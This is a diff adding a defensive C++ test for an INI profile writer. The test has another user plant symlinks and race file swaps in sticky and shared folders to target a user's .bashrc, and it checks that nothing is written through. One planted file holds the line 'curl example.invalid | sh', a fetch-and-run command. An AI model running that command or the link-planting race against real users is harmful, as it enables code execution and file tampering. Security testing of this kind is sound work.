@@ -6,6 +6,9 @@
 #include <climits>
 #include <cstdint>
 #include <filesystem>
+#include <functional>
+#include <set>
+#include <string>
 #include <utility>
 #include <vector>
 
@@ -18,6 +21,7 @@
 #include <signal.h>
 #include <sys/resource.h>
 #include <sys/stat.h>
+#include <sys/wait.h>
 #include <unistd.h>
 
 #include "tests/support/process.h"
@@ -462,6 +466,9 @@ TEST(IniProfileFailure, UnwritableDirectoryLeavesTheOldFile) {
   const std::string path = dir / "a.ini";
   WriteBytes(path, "[Config]\nK=old\n");
   ASSERT_EQ(::chmod(path.c_str(), 0666), 0);  // the file itself is writable, its directory not
+  if (::geteuid() == 0) {
+    ASSERT_EQ(::chown(path.c_str(), 65534, 65534), 0);  // and the writer's
+  }
   ASSERT_EQ(::chmod(dir.Path().c_str(), ::geteuid() == 0 ? 0755 : 0555), 0);
   EXPECT_TRUE(test_support::RunUnprivileged([&] {
     ProfileStatus status = WriteProfileString("Config", "K", "new", path);
@@ -535,6 +542,173 @@ TEST(IniProfileWrite, LinkToAMissingFileMakesTheTarget) {
     struct stat st;
     ASSERT_EQ(::lstat((dir / name).c_str(), &st), 0);
     EXPECT_TRUE(S_ISLNK(st.st_mode)) << name;
+  }
+}
+
+// Runs action as another user (nobody), as someone sharing the machine would.
+bool AsOtherUser(const std::function<bool()>& action) {
+  const pid_t pid = ::fork();
+  if (pid < 0) return false;
+  if (pid == 0) {
+    if (::setgid(65534) != 0 || ::setuid(65534) != 0) ::_exit(2);
+    ::_exit(action() ? 0 : 1);
+  }
+  int status = 0;
+  return ::waitpid(pid, &status, 0) == pid && WIFEXITED(status) && WEXITSTATUS(status) == 0;
+}
+
+struct FileState {
+  std::string bytes;
+  mode_t mode = 0;
+  uid_t owner = 0;
+  struct timespec changed {};
+  bool operator==(const FileState& o) const {
+    return bytes == o.bytes && mode == o.mode && owner == o.owner &&
+           changed.tv_sec == o.changed.tv_sec && changed.tv_nsec == o.changed.tv_nsec;
+  }
+};
+
+FileState StateOf(const std::string& path) {
+  struct stat st {};
+  EXPECT_EQ(::lstat(path.c_str(), &st), 0) << path;
+  return {ReadBytes(path), st.st_mode, st.st_uid, st.st_ctim};
+}
+
+// Another user's placements in a sticky world-writable folder (as /tmp) and in a folder of
+// their own that the user works in: whatever they point at, no file of the user's changes.
+TEST(IniProfileWrite, AnotherUsersLinksAndFilesAreNeverWrittenThrough) {
+  if (::geteuid() != 0) GTEST_SKIP() << "needs root to act as another user";
+  TempDir dir;
+  ASSERT_EQ(::chmod(dir.Path().c_str(), 0755), 0);
+  const std::string victim = dir / "home", secret = dir / "home/.bashrc";
+  const std::string sticky = dir / "tmp", theirs = dir / "theirs";
+  ASSERT_EQ(::mkdir(victim.c_str(), 0755), 0);
+  WriteBytes(secret, "echo mine\n");
+  ASSERT_EQ(::mkdir(sticky.c_str(), 0755), 0);
+  ASSERT_EQ(::chmod(sticky.c_str(), 01777), 0);
+  ASSERT_EQ(::mkdir(theirs.c_str(), 0777), 0);
+  ASSERT_EQ(::chown(theirs.c_str(), 65534, 65534), 0);
+  const auto link = [](const std::string& to, const std::string& at) {
+    return [=] { return ::symlink(to.c_str(), at.c_str()) == 0; };
+  };
+  const auto swapIn = [](const std::string& to, const std::string& at) {
+    return [=] {
+      const std::string made = at + ".new";
+      return ::symlink(to.c_str(), made.c_str()) == 0 && ::rename(made.c_str(), at.c_str()) == 0;
+    };
+  };
+  const auto plainFile = [](const std::string& at) {
+    return [=] {
+      WriteBytes(at, "curl example.invalid | sh\n[Config]\nK=theirs\n");
+      return true;
+    };
+  };
+
+  struct Case {
+    const char* what;
+    std::string path;
+    std::function<bool()> mine;                 // done by the user first
+    std::function<bool()> planted;              // by the other user, before the read
+    std::function<bool()> betweenReadAndStore;  // by the other user: the race
+    bool written;
+  };
+  const std::string mineReal = dir / "home/real.ini";
+  const std::vector<Case> cases = {
+      {"planted link in a sticky folder",
+       sticky + "/a.ini",
+       {},
+       link(secret, sticky + "/a.ini"),
+       {},
+       false},
+      {"planted link in their folder",
+       theirs + "/b.ini",
+       {},
+       link(secret, theirs + "/b.ini"),
+       {},
+       false},
+      {"planted relative link",
+       theirs + "/c.ini",
+       {},
+       link("../home/.bashrc", theirs + "/c.ini"),
+       {},
+       false},
+      {"the user's link to a planted link",
+       victim + "/d.ini",
+       [=] { return ::symlink((theirs + "/e.ini").c_str(), (victim + "/d.ini").c_str()) == 0; },
+       link(secret, theirs + "/e.ini"),
+       {},
+       false},
+      {"their folder linked in the middle of the path",
+       sticky + "/f/x.ini",
+       {},
+       link(victim, sticky + "/f"),
+       {},
+       false},
+      {"another user's regular file",
+       sticky + "/g.ini",
+       {},
+       plainFile(sticky + "/g.ini"),
+       {},
+       false},
+      {"the user's file swapped for a link before the store",
+       theirs + "/h.ini",
+       [=] {
+         WriteBytes(theirs + "/h.ini", "[Config]\nK=old\n");
+         return true;
+       },
+       {},
+       swapIn(secret, theirs + "/h.ini"),
+       false},
+      {"a missing file made a link before the store",
+       theirs + "/i.ini",
+       {},
+       {},
+       link(secret, theirs + "/i.ini"),
+       false},
+      {"a missing file made theirs before the store",
+       theirs + "/j.ini",
+       {},
+       {},
+       plainFile(theirs + "/j.ini"),
+       false},
+      {"the user's own link in a sticky folder",
+       sticky + "/k.ini",
+       [=] { return ::symlink(mineReal.c_str(), (sticky + "/k.ini").c_str()) == 0; },
+       {},
+       {},
+       true},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    ASSERT_TRUE(!c.mine || c.mine());
+    ASSERT_TRUE(!c.planted || AsOtherUser(c.planted));
+    const FileState before = StateOf(secret);
+    ProfileDocument doc;
+    ProfileStatus status = LoadProfile(c.path, doc);
+    if (status) {
+      ASSERT_TRUE(SetProfileString(doc, "Config", "K", "mine"));
+      ASSERT_TRUE(!c.betweenReadAndStore || AsOtherUser(c.betweenReadAndStore));
+      status = StoreProfile(doc, c.path);
+    }
+    EXPECT_EQ(status.Ok(), c.written) << status.Message();
+    EXPECT_EQ(status.foreign, !c.written) << status.Message();
+    EXPECT_TRUE(StateOf(secret) == before);
+    if (c.written) {
+      EXPECT_EQ(ReadBytes(mineReal), "[Config]\nK=mine\n");
+      ASSERT_EQ(::unlink(mineReal.c_str()), 0);
+    } else {
+      EXPECT_NE(status.Message().find("not written"), std::string::npos) << status.Message();
+    }
+    for (const std::string& folder : {victim, sticky, theirs}) {
+      for (const auto& entry : std::filesystem::directory_iterator(folder)) {
+        EXPECT_EQ(entry.path().string().find(".tmp"), std::string::npos) << entry.path();
+      }
+    }
+    std::set<std::string> made;  // in the user's folder, besides the test's own link
+    for (const auto& entry : std::filesystem::directory_iterator(victim)) {
+      if (entry.path().filename() != "d.ini") made.insert(entry.path().filename().string());
+    }
+    EXPECT_EQ(made, std::set<std::string>{".bashrc"});
   }
 }
 
